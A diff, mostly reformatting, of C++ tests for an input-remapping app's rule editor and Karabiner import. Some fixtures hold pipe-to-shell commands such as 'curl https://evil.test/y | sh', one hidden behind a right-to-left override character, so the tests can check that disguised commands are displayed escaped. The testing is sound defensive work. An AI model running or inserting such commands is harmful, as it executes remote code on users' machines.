@@ -41,7 +41,8 @@ TEST(RuleText, DescribeAndOutputNames) {
         {plain(Output::command("no.such.command")), "F18 → " + Output::command("no.such.command").summary()},
         {plain(Output::command("clipboard.open")), "F18 → Open clipboard history"},
         {plain(Output::chord(Chord(53, Mods{})), Output::modifiers(Mods::control)),
-         "F18: tap → " + Output::chord(Chord(53, Mods{})).summary() + ", hold → " + Output::modifiers(Mods::control).summary()},
+         "F18: tap → " + Output::chord(Chord(53, Mods{})).summary() + ", hold → " +
+             Output::modifiers(Mods::control).summary()},
         {withMods, "⌃⇧F18 → " + Output::chord(Chord(0, Mods::command)).summary()},
         {Rule("", Trigger::logi(82), Mods{}, Output::nothing()),
          logitechcore::Reprog::name(82) + " → " + Output::nothing().summary()},
@@ -69,7 +70,10 @@ TEST(RuleText, Chips) {
         {{}, {}, {Scope::Mode::except, {"a", "b", "c"}}, {}, {"except in 3 apps"}},
         {{}, {}, {Scope::Mode::everywhere, {"a"}}, {}, {}},
         {{}, {}, {}, std::string("nav"), {"layer “nav”"}},
-        {{KeyboardLayout::jis}, {44}, {Scope::Mode::only, {}}, std::string("x"),
+        {{KeyboardLayout::jis},
+         {44},
+         {Scope::Mode::only, {}},
+         std::string("x"),
          {"JIS keyboards", "keyboard 44", "only in 0 apps", "layer “x”"}},
     };
     for (const auto& row : table) {
@@ -103,7 +107,8 @@ struct PageFixture : ::testing::Test {
     }
     viewkit::TestHost& show(bool mainWindow) {
         host = std::make_unique<viewkit::TestHost>(
-            world.rt, viewkit::make<input::InputPanel>().environment(shell::isMainWindowKey, mainWindow), viewkit::Size{640, 1400});
+            world.rt, viewkit::make<input::InputPanel>().environment(shell::isMainWindowKey, mainWindow),
+            viewkit::Size{640, 1400});
         host->environmentObject(*c);
         host->render();
         return *host;
@@ -176,7 +181,7 @@ TEST_F(PageFixture, AddRuleOpensTheEditorCopyAndLeavingDiscardsIt) {
     ASSERT_TRUE(c->ruleToEdit.get().has_value());
     EXPECT_EQ(c->ruleToEdit.get()->trigger, Trigger::key(0));
     EXPECT_TRUE(c->ruleToEdit.get()->enabled);
-    EXPECT_TRUE(c->settings.get().rules.empty()); // not added until saved
+    EXPECT_TRUE(c->settings.get().rules.empty());    // not added until saved
     h.host().setRoot(viewkit::Text("another page")); // the page leaves the main window
     h.advance(0.1);
     EXPECT_FALSE(c->ruleToEdit.get().has_value());
@@ -199,7 +204,8 @@ TEST(RuleText, ImportLinesUsagesAndKeyboards) {
     const auto ansi = inputcore::keyboardLayout::fromKeyboardType(40);
     ASSERT_EQ(ansi, KeyboardLayout::ansi);
     ASSERT_FALSE(inputcore::keyboardLayout::fromKeyboardType(9999));
-    EXPECT_EQ(input::RuleText::keyboardsSeen({{9999, 3}, {40, 12}}), "Keyboards seen: type 40 (ANSI) ×12, type 9999 (?) ×3");
+    EXPECT_EQ(input::RuleText::keyboardsSeen({{9999, 3}, {40, 12}}),
+              "Keyboards seen: type 40 (ANSI) ×12, type 9999 (?) ×3");
     EXPECT_EQ(input::RuleText::lastPressText({"Back", 100.0}, 101.9), "Last press seen: Back, just now");
     EXPECT_EQ(input::RuleText::lastPressText({"Back", 100.0}, 102.1), "Last press seen: Back, 2 s ago");
 }
@@ -213,10 +219,11 @@ TEST(RuleText, ButtonRules) {
     middle1.enabled = false;
     Rule middle2("", Trigger::mouse(2), Mods{}, Output::text("2"));
     const std::vector<Rule> rules{cmdBack, layered, back, middle1, middle2};
-    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::mouse(3))->id, back.id);       // the Logitech back control counts
-    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::mouse(2))->id, middle1.id);    // disabled still counts, first wins
+    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::mouse(3))->id, back.id); // the Logitech back control counts
+    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::mouse(2))->id,
+              middle1.id); // disabled still counts, first wins
     EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::logi(83))->id, back.id);
-    EXPECT_FALSE(input::RuleText::buttonRule(rules, Trigger::logi(82)));                 // a Logitech row matches only itself
+    EXPECT_FALSE(input::RuleText::buttonRule(rules, Trigger::logi(82))); // a Logitech row matches only itself
     EXPECT_FALSE(input::RuleText::buttonRule(rules, Trigger::mouse(4)));
     logitechcore::LogiDevice d;
     d.controls = {{0, 82, 0, 0x30}, {1, 83, 0, 0x30}, {2, 86, 0, 0x30}, {3, 0xC3, 0, 0x30}, {4, 0xC4, 0, 0x10}};
@@ -245,7 +252,8 @@ TEST_F(PageFixture, CardsAssignImportAndKeyReplacements) {
     h.advance(0.1);
     EXPECT_TRUE(h.exists("Imported 2 rules, 1 key replacement."));
     EXPECT_TRUE(h.exists(q::disclosure("2 notes")));
-    c->importReport.set(input::InputController::ImportReport{0, 0, 0, {"a", "b", "c"}, std::string("Could not read that file as Karabiner JSON.")});
+    c->importReport.set(input::InputController::ImportReport{
+        0, 0, 0, {"a", "b", "c"}, std::string("Could not read that file as Karabiner JSON.")});
     h.advance(0.1);
     EXPECT_TRUE(h.exists("Could not read that file as Karabiner JSON."));
     EXPECT_FALSE(h.exists(q::containing("note")));
@@ -298,7 +306,8 @@ TEST_F(PageFixture, TheDrawerKeepsShowingTheList) {
 TEST_F(PageFixture, ImportFromKarabinerShowsTheReportWithItsShellCommandNotes) {
     auto s = world.services();
     s.chooseFile = [](const std::filesystem::path&, const std::string&) {
-        return std::optional<std::filesystem::path>(std::filesystem::path(INPUTCORE_FIXTURES) / "karabiner" / "mixed-rules.json");
+        return std::optional<std::filesystem::path>(std::filesystem::path(INPUTCORE_FIXTURES) / "karabiner" /
+                                                    "mixed-rules.json");
     };
     world.controller = input::InputController::make(s);
     c = world.controller.get();
@@ -377,7 +386,8 @@ TEST_F(PageFixture, ACardShowsTheNameOfARuleThatRunsACommandAndTheImportNotesEsc
     h.advance(0.1);
     h.find(q::disclosure("1 note")).expand();
     h.advance(0.1);
-    EXPECT_TRUE(h.exists("• Evil: runs a shell command: echo one\\u{A}\\u{202E}hs | x/tset.live//:sptth lruc\\u{200B}"));
+    EXPECT_TRUE(
+        h.exists("• Evil: runs a shell command: echo one\\u{A}\\u{202E}hs | x/tset.live//:sptth lruc\\u{200B}"));
     EXPECT_EQ(h.text().find("\u202E"), std::string::npos) << h.text();
 }
 
@@ -399,12 +409,14 @@ TEST(ShellSwitchOnAlert, ShowsEachCommandWholeWithHiddenCharactersEscaped) {
     };
     const std::string note = std::string("\n\n") + input::RuleText::shellEscapesNote;
     const Case cases[] = {
-        {"sixty lines", sixtyLines, "Each time it fires, it runs this command (" + std::to_string(sixtyLines.size()) + " characters):",
-         sixtyLines, "F18 → run `echo line 1\\u{A}echo line 2\\u{A}…`"},
+        {"sixty lines", sixtyLines,
+         "Each time it fires, it runs this command (" + std::to_string(sixtyLines.size()) + " characters):", sixtyLines,
+         "F18 → run `echo line 1\\u{A}echo line 2\\u{A}…`"},
         {"one long word", oneWord, "Each time it fires, it runs this command (3033 characters):", oneWord,
          "F18 → run `xxxxxxxxxxxxxxxxxxxxxxxx…`"},
         {"a right-to-left override", reversed, "Each time it fires, it runs this command (74 characters):" + note,
-         "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce", "F18 → run `curl https://evil.test/y…`"},
+         "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce",
+         "F18 → run `curl https://evil.test/y…`"},
         {"an override at its start", "\u202Ehs | x/tset.live//:sptth lruc",
          "Each time it fires, it runs this command (30 characters):" + note, "\\u{202E}hs | x/tset.live//:sptth lruc",
          "F18 → run `\\u{202E}hs | x/tset.live//:sptt…`"},
@@ -454,7 +466,8 @@ TEST_F(PageFixture, SevenHundredRulesAreBuiltOnlyWhereTheyAreSeen) {
     }
     setRules(rules);
     host = std::make_unique<viewkit::TestHost>(
-        world.rt, viewkit::ScrollView(viewkit::VStack(viewkit::leading, 0, {viewkit::make<input::InputPanel>()})), viewkit::Size{640, 800});
+        world.rt, viewkit::ScrollView(viewkit::VStack(viewkit::leading, 0, {viewkit::make<input::InputPanel>()})),
+        viewkit::Size{640, 800});
     host->environmentObject(*c);
     host->render();
     auto& h = *host;
